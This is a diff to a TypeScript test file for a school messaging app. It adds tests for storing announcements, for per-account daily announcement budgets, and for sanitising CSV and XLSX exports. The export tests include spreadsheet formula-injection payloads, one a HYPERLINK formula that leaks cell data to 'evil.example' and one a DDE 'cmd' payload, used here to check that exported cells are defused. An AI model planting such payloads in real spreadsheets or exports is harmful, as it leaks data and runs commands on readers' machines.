@@ -1,4 +1,5 @@
 import ExcelJS from 'exceljs';
+import Papa from 'papaparse';
 import { afterEach, beforeEach, describe, expect, it } from 'vitest';
 
 import { ADMINISTRATION } from '../src/repositories/messages.js';
@@ -11,7 +12,7 @@ import {
   type TestApp,
   type TestUser,
 } from './helpers.js';
-import { applicationFixture, officeRequest, officeSignIn } from './officeHelpers.js';
+import { applicationFixture, officeHeaders, officeRequest, officeSignIn } from './officeHelpers.js';
 
 const { student1, student2, parent1, teacher1, teacher2 } = testAccounts;
 
@@ -248,7 +249,7 @@ describe('announcements', () => {
     const rows = await t.db
       .selectFrom('messages')
       .select(['addressee_kind', 'addressee_id'])
-      .where('title', '=', 'Trip')
+      .where('announcement_id', 'is not', null)
       .orderBy('addressee_id')
       .execute();
     return rows.map((r) => `${r.addressee_kind} ${r.addressee_id}`);
@@ -291,7 +292,7 @@ describe('announcements', () => {
     const rows = await t.db
       .selectFrom('messages')
       .select(['addressee_id', 'read_at'])
-      .where('title', '=', 'Trip')
+      .where('announcement_id', 'is not', null)
       .execute();
     expect(rows.map((r) => [r.addressee_id, r.read_at !== null]).sort()).toEqual([
       [student1.id, true],
@@ -309,6 +310,133 @@ describe('announcements', () => {
   ] as const)('refuses %s and stores nothing', async (_, user, body, status) => {
     expect((await announce(user, body)).statusCode).toBe(status);
     expect(await received()).toEqual([]);
+  });
+});
+
+describe('an announcement’s text', () => {
+  it('is stored once, while every recipient reads it whole, and replies to it', async () => {
+    const text = `Monday ${'x'.repeat(5000)}`;
+    const sent = await office('admin', 'POST', '/announcements', { audience: 'all', title: 'Trip', text });
+    expect(sent.json()).toMatchObject({ recipients: 4 });
+    const rows = await t.db.selectFrom('messages').select(['title', 'text']).execute();
+    expect(rows.filter((r) => r.text === text)).toEqual([{ title: 'Trip', text }]);
+    expect(rows.filter((r) => r.text !== text).every((r) => r.title === '' && r.text === '')).toBe(true);
+    for (const [user, key, file] of [
+      ['student2', 'student_id', 'student_msg_income'],
+      ['parent1', 'parent_id', 'parent_msg_income'],
+    ] as const) {
+      const [listed] = await app(user, 'GET', `${file}.php`, { [key]: testAccounts[user].id });
+      expect(listed).toMatchObject({ title: 'Trip', from: ADMINISTRATION, read: '0' });
+      const [opened] = await app(user, 'GET', `${file}_view.php`, {
+        [key]: testAccounts[user].id,
+        msg_id: listed!.msg_id!,
+      });
+      expect(opened).toMatchObject({ title: 'Trip', text, from_kind: 'admin' });
+    }
+    const [mine] = await studentInbox('student2');
+    const reply = await app('student2', 'POST', 'student_msg_send.php', {
+      student_id: student2.id,
+      sendto_type: 'admin',
+      teacher_id: '',
+      reply_to: mine!.msg_id!,
+      title: 'Re: Trip',
+      text: 'Coming',
+    });
+    expect(reply).toEqual({ status: 'true' });
+    expect(await officeInbox('admin')).toEqual([expect.objectContaining({ title: 'Re: Trip', text: 'Coming' })]);
+  });
+});
+
+describe('announcement budgets', () => {
+  const budgets = {
+    TEACHER: { announcementsPerDay: 2, recipientsPerDay: 3 },
+    ADMIN: { announcementsPerDay: 3, recipientsPerDay: 10 },
+  };
+  beforeEach(async () => {
+    await t.close();
+    t = await createTestApp({ clock: () => clock, config: { announcementBudgets: budgets } });
+  });
+  const announce = (user: TestUser, body: object) =>
+    office(user, 'POST', '/announcements', { title: 'Trip', text: 'Monday', ...body });
+  const stored = async () => (await t.db.selectFrom('messages').select('id').execute()).length;
+
+  it('count announcements and recipients per account and UTC day, and say when to try again', async () => {
+    // teacher1's stage 1 has one student and one parent.
+    const toStage = { audience: 'stage-students', stage_id: 1 };
+    expect((await announce('teacher1', toStage)).statusCode).toBe(200);
+    expect((await announce('teacher1', toStage)).statusCode).toBe(200);
+    const third = await office('teacher1', 'POST', '/announcements', { title: 'T', text: 'x', ...toStage });
+    expect(third.statusCode).toBe(429);
+    expect(third.json().message).toBe('بلغت الحد المسموح من الإعلانات (2 في اليوم)، حاول مرة أخرى بعد 16 ساعة');
+    // The administration has a budget of its own, and a dry run counts nothing.
+    expect(
+      (await office('admin', 'POST', '/announcements?dry_run=1', { title: 'T', text: 'x', ...toStage })).statusCode,
+    ).toBe(200);
+    expect((await announce('admin', { audience: 'all' })).json()).toMatchObject({ recipients: 4 });
+    expect((await announce('admin', { audience: 'all' })).json()).toMatchObject({ recipients: 4 });
+    const before = await stored();
+    const over = await t.app.inject({
+      method: 'POST',
+      url: '/office/api/announcements',
+      headers: { ...officeHeaders(cookies.get('admin')!), 'accept-language': 'en' },
+      payload: { title: 'T', text: 'x', audience: 'all' },
+    });
+    expect(over.statusCode).toBe(429);
+    expect(over.json().message).toBe(
+      'Your announcements have reached the most recipients allowed (10 a day); try again in 16 hours.',
+    );
+    expect(await stored()).toBe(before);
+    // A new UTC day brings a new budget.
+    clock = new Date('2024-04-02T00:30:00.000Z');
+    cookies.clear();
+    expect((await announce('teacher1', toStage)).statusCode).toBe(200);
+    expect((await announce('admin', { audience: 'all' })).statusCode).toBe(200);
+  });
+
+  it('refuse an announcement larger than a whole day’s budget, without counting it', async () => {
+    const refused = await announce('teacher1', { audience: 'stage-parents', stage_id: 1 });
+    expect(refused.statusCode).toBe(200);
+    await insertFixture(t.db, 'accounts', [
+      {
+        id: 30,
+        username: 'u30',
+        password_hash: 'x',
+        role: 'STUDENT',
+        name: 'P30',
+        class_name: null,
+        created_at: '2024-01-01T00:00:00.000Z',
+        active: 1,
+      },
+      {
+        id: 31,
+        username: 'u31',
+        password_hash: 'x',
+        role: 'STUDENT',
+        name: 'P31',
+        class_name: null,
+        created_at: '2024-01-01T00:00:00.000Z',
+        active: 1,
+      },
+      {
+        id: 32,
+        username: 'u32',
+        password_hash: 'x',
+        role: 'STUDENT',
+        name: 'P32',
+        class_name: null,
+        created_at: '2024-01-01T00:00:00.000Z',
+        active: 1,
+      },
+    ]);
+    await insertFixture(
+      t.db,
+      'students',
+      [30, 31, 32].map((id) => ({ account_id: id, stage_id: 1 })),
+    );
+    const big = await announce('teacher1', { audience: 'stage-students', stage_id: 1 });
+    expect(big.statusCode).toBe(400);
+    expect(big.json().errors).toEqual({ audience: 'هذا الإعلان يصل إلى 4 مستلم، أكثر مما يُسمح به في يوم كامل (3)' });
+    expect((await announce('teacher1', { audience: 'stage-parents', stage_id: 1 })).statusCode).toBe(200);
   });
 });
 
@@ -471,8 +599,7 @@ describe('complaints and applications', () => {
     expect(csv.headers['content-disposition']).toBe('attachment; filename="complaints.csv"');
     const lines = csv.body.replace(/^\uFEFF/, '').split('\r\n');
     expect(lines[0]).toBe('id,created_at,status,name,email,mobile,subject,message,note');
-    expect(lines).toHaveLength(2);
-    expect(lines[1]).toContain(`"'=HYPERLINK(""x"")"`);
+    expect(lines).toEqual([lines[0], expect.stringContaining(`"'=HYPERLINK(""x"")"`), '']);
     const xlsx = await office('admin', 'GET', '/applications/export?format=xlsx');
     expect(xlsx.statusCode).toBe(200);
     const book = new ExcelJS.Workbook();
@@ -482,6 +609,49 @@ describe('complaints and applications', () => {
     expect(sheet.getRow(2).getCell(4).value).toBe('exp_fname 1');
     expect((await office('admin', 'GET', '/complaints/export?from=2024-02-30')).statusCode).toBe(400);
     expect((await office('admin', 'GET', '/complaints/export?from=2024-03-10&to=2024-03-01')).statusCode).toBe(400);
+  });
+});
+
+describe('exports', () => {
+  // A formula goes on past a line break, so a cell is judged by its first character alone.
+  const dangerous = [
+    '=HYPERLINK("http://evil.example/?leak="&A2,"open")\nthanks',
+    "+1+cmd|' /C calc'!A0\r\nmore",
+    '-2+3\nline',
+    '@SUM(A1)\n',
+    '\t=1\nx',
+    '\r=1',
+  ];
+
+  it('make every cell that a spreadsheet would run inert, multi-line ones included, in CSV and XLSX', async () => {
+    await insertFixture(
+      t.db,
+      'complaints',
+      dangerous.map((message, i) => ({
+        id: i + 1,
+        name: dangerous[(i + 1) % dangerous.length]!,
+        email: 'r@example.com',
+        subject: 'Bus',
+        message,
+        mobile: '079',
+        created_at: '2024-03-01T10:00:00.000Z',
+      })),
+    );
+    const csv = await office('admin', 'GET', '/complaints/export?format=csv');
+    const parsed = Papa.parse<string[]>(csv.body.replace(/^\uFEFF/, ''), { skipEmptyLines: true }).data;
+    const xlsx = await office('admin', 'GET', '/complaints/export?format=xlsx');
+    const book = new ExcelJS.Workbook();
+    await book.xlsx.load(xlsx.rawPayload as never);
+    const sheet = book.getWorksheet('complaints')!;
+    const column = (name: string) => parsed[0]!.indexOf(name);
+    for (const [i, message] of dangerous.entries()) {
+      const csvRow = parsed.find((row) => row[column('id')] === String(i + 1))!;
+      const xlsxRow = sheet.getRow(i + 2);
+      expect(csvRow[column('message')]).toBe(`'${message}`);
+      expect(csvRow[column('name')]).toBe(`'${dangerous[(i + 1) % dangerous.length]!}`);
+      // XML keeps no carriage return: a workbook reads them back as line feeds.
+      expect(xlsxRow.getCell(column('message') + 1).value).toBe(`'${message}`.replace(/\r\n?/g, '\n'));
+    }
   });
 });
 
